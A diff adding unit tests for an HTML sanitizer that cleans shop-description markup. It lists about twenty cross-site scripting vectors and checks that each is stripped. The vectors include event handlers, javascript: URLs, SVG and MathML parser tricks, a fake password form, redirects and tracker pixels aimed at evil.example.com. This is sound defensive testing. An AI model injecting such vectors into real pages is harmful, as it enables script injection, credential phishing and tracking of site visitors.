@@ -30,6 +30,93 @@ describe('parseDomImg', () => {
   });
 });
 
+// Each sets the document's title when it gets to run: on insertion, on load, or on a tap of any element.
+const HOSTILE = [
+  '<script>document.title = 1</script>',
+  '<img src="https://img.example.com/a.jpg" onload="document.title = 1" onerror="document.title = 1">',
+  '<p onclick="document.title = 1">点我</p>',
+  '<a href="javascript:document.title = 1">去看看</a>',
+  '<a href="  JaVaScRiPt:document.title = 1">去看看</a>',
+  '<a href="data:text/html,<script>document.title = 1</script>">去看看</a>',
+  '<iframe src="https://evil.example.com/"></iframe>',
+  '<iframe srcdoc="<script>parent.document.title = 1</script>"></iframe>',
+  '<frameset><frame src="https://evil.example.com/"></frameset>',
+  '<object data="https://evil.example.com/x.swf"></object><embed src="https://evil.example.com/x.swf">',
+  '<svg><script>document.title = 1</script><a xlink:href="javascript:document.title = 1"><text>x</text></a></svg>',
+  '<svg onload="document.title = 1"><animate onbegin="document.title = 1" attributeName="x" dur="1s"/></svg>',
+  '<math><mtext><table><mglyph><style><img src=x onerror="document.title = 1"></style></mglyph></table></mtext></math>',
+  '<form action="https://evil.example.com/"><input name="pwd"><button formaction="javascript:document.title = 1">提交</button></form>',
+  '<base href="https://evil.example.com/"><meta http-equiv="refresh" content="0;url=https://evil.example.com/">',
+  '<style>body { display: none }</style><link rel="stylesheet" href="https://evil.example.com/x.css">',
+  '<div style="position: fixed; inset: 0; z-index: 9999">假登录</div>',
+  '<p style="background: url(https://tracker.example.com/p.gif)">看</p>',
+  '<video poster="https://tracker.example.com/p.gif"><source src="https://tracker.example.com/v.mp4"></video>',
+  '<picture><source srcset="http://tracker.example.com/p.gif"><img src="https://img.example.com/a.jpg"></picture>',
+  '<img src="https://img.example.com/a.jpg" srcset="http://tracker.example.com/p.gif 2x">',
+  '<noscript><p title="</noscript><img src=x onerror=document.title=1>"></p></noscript>',
+];
+
+describe('parseDomImg with hostile markup', () => {
+  const ran = () => document.title;
+  afterEach(() => {
+    document.title = '';
+    document.body.replaceChildren();
+  });
+
+  it('should run the unsanitized markup, so the check below can tell', () => {
+    const div = document.createElement('div');
+    div.innerHTML = HOSTILE[2];
+    document.body.appendChild(div);
+    div.querySelector('p')!.click();
+    expect(ran()).toBe('1');
+  });
+
+  it.each(HOSTILE)('should keep %s from running or leading anywhere', async (markup) => {
+    const div = parse(markup);
+    document.body.appendChild(div);
+    for (const node of div.querySelectorAll('*')) {
+      node.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
+      node.dispatchEvent(new Event('load'));
+      node.dispatchEvent(new Event('error'));
+    }
+    await new Promise((resolve) => setTimeout(resolve, 0));
+    expect(ran()).toBe('');
+    expect(
+      div.querySelector(
+        'script, iframe, frame, object, embed, form, input, button, style, link, base, meta, source',
+      ),
+    ).toBeNull();
+    for (const node of div.querySelectorAll('*')) {
+      for (const attr of node.attributes) {
+        expect(attr.name).not.toMatch(/^on|^(href|xlink:href|srcset|srcdoc|formaction|poster|action)$/i);
+        expect(attr.value).not.toMatch(/javascript:|tracker\.example\.com|evil\.example\.com/i);
+      }
+    }
+  });
+});
+
+describe('parseDomImg with harmless markup', () => {
+  it.each([
+    ['<p>好物<strong>推荐</strong><em>！</em></p>', '<p>好物<strong>推荐</strong><em>！</em></p>'],
+    [
+      '<h3 style="color: red; text-align: center">新品</h3>',
+      '<h3 style="color: red; text-align: center">新品</h3>',
+    ],
+    ['<ul><li>纯棉</li><li>可机洗</li></ul><br>', '<ul><li>纯棉</li><li>可机洗</li></ul><br>'],
+    [
+      '<table><tbody><tr><th>尺码</th><td>XL</td></tr></tbody></table>',
+      '<table><tbody><tr><th>尺码</th><td>XL</td></tr></tbody></table>',
+    ],
+    ['<a href="https://shop.example.com/" target="_blank">店铺</a>', '<a>店铺</a>'],
+    [
+      '<img src="https://img.example.com/a.jpg" alt="细节" width="750">',
+      '<img src="https://img.example.com/a.jpg" alt="细节" width="750" loading="lazy" decoding="async">',
+    ],
+  ])('should keep %s as %s', (markup, kept) => {
+    expect(parseDomImg(markup)).toBe(kept);
+  });
+});
+
 describe('stopHref', () => {
   let remove: (() => void) | undefined;
   afterEach(() => remove?.());
